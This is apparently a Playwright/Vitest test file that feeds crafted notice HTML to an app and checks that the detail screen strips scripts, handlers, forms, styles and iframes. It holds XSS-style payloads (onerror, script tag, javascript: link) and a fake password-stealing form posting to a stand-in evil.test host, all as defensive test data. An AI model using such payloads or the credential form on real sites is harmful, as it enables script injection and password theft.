/*
 * Feeds hand-written notice markup to the app and checks what the detail screen keeps of it. Both
 * tests replace the reply for the notice detail in the browser, while login and the notice list
 * still come from the one server started here. Each then opens the first notice on the home
 * screen, waits for its paragraph and reads the HTML that was really rendered.
 */
import { afterAll, beforeAll, expect, it } from 'vitest'
import { login, startHarness, top, type Harness } from './harness'

let h: Harness

beforeAll(async () => {
  h = await startHarness()
})
afterAll(async () => {
  await h?.close()
})

it('renders notice markup without its scripts and handlers', async () => {
  const { page } = await h.phone()
  // Set before the notice is opened, so that the detail request is already answered with this
  // body.
  await page.route('**/api/noticedetail/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'application/json',
      body: JSON.stringify({
        notice_title: '标题',
        cate_name: '类别',
        update_time: 1767225600,
        hits: 3,
        notice_content:
          '<p>正文</p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script><a href="javascript:window.__hit=3">链接</a>',
      }),
    }),
  )
  await login(page, h.base, '13800000999')
  await top(page, 'pages/index/index').locator('[data-test=notice-item]').first().click()
  const notice = top(page, 'pages/details/notice')
  const content = notice.locator('[data-test=notice-content]')
  await expect.poll(() => content.locator('p').textContent()).toBe('正文')
  // a bare number is shown as it came, not as a date
  await expect.poll(() => notice.locator('.notice__meta').textContent()).toContain('1767225600')
  expect(await content.innerHTML()).not.toMatch(/onerror|<script|javascript:/)
  // The click may fail if the link is no longer clickable, and that is accepted: the test asks
  // only whether anything ran.
  await content
    .locator('a')
    .click()
    .catch(() => undefined)
  // two frames: time for a navigation or a handler to have started
  await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))
  // The image, the script and the link would each set a different number, so a failure here also
  // tells which of them ran last.
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
})

it('keeps markup to content: no forms, controls, styles or classes; links open outside the app', async () => {
  const { page, context } = await h.phone()
  await page.route('**/api/noticedetail/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'application/json',
      body: JSON.stringify({
        notice_title: '标题',
        notice_content:
          '<p class="tab-bar" id="app" style="position:fixed;inset:0;background:#fff">正文</p>' +
          '<form action="https://evil.test/steal" method="post"><label>密码<input name="pw" type="password"></label>' +
          '<button type="submit">登录</button><textarea></textarea></form>' +
          '<style>.tab-bar{display:none}</style><iframe src="https://evil.test/"></iframe>' +
          '<a href="https://example.test/page">外部链接</a>',
      }),
    }),
  )
  await login(page, h.base, '13800000999')
  await top(page, 'pages/index/index').locator('[data-test=notice-item]').first().click()
  const content = top(page, 'pages/details/notice').locator('[data-test=notice-content]')
  // The paragraph has to be there before the HTML is read, since the negative match below would
  // also pass on empty content.
  await expect.poll(() => content.locator('p').textContent()).toBe('正文')
  const html = await content.innerHTML()
  expect(html).not.toMatch(/<(form|input|button|textarea|label|style|iframe)\b|style=|class=|id=/)
  // Set on the context because the link opens a new page, which a route on the first page would
  // not cover.
  await context.route('https://example.test/**', (route) => route.fulfill({ contentType: 'text/html', body: 'ok' }))
  const opened = context.waitForEvent('page')
  await content.locator('a').click()
  const outside = await opened
  await outside.waitForLoadState()
  expect(outside.url()).toBe('https://example.test/page')
  // The app's own page has stayed where it was, so the link did not replace it.
  expect(page.url()).toBe(h.base)
})
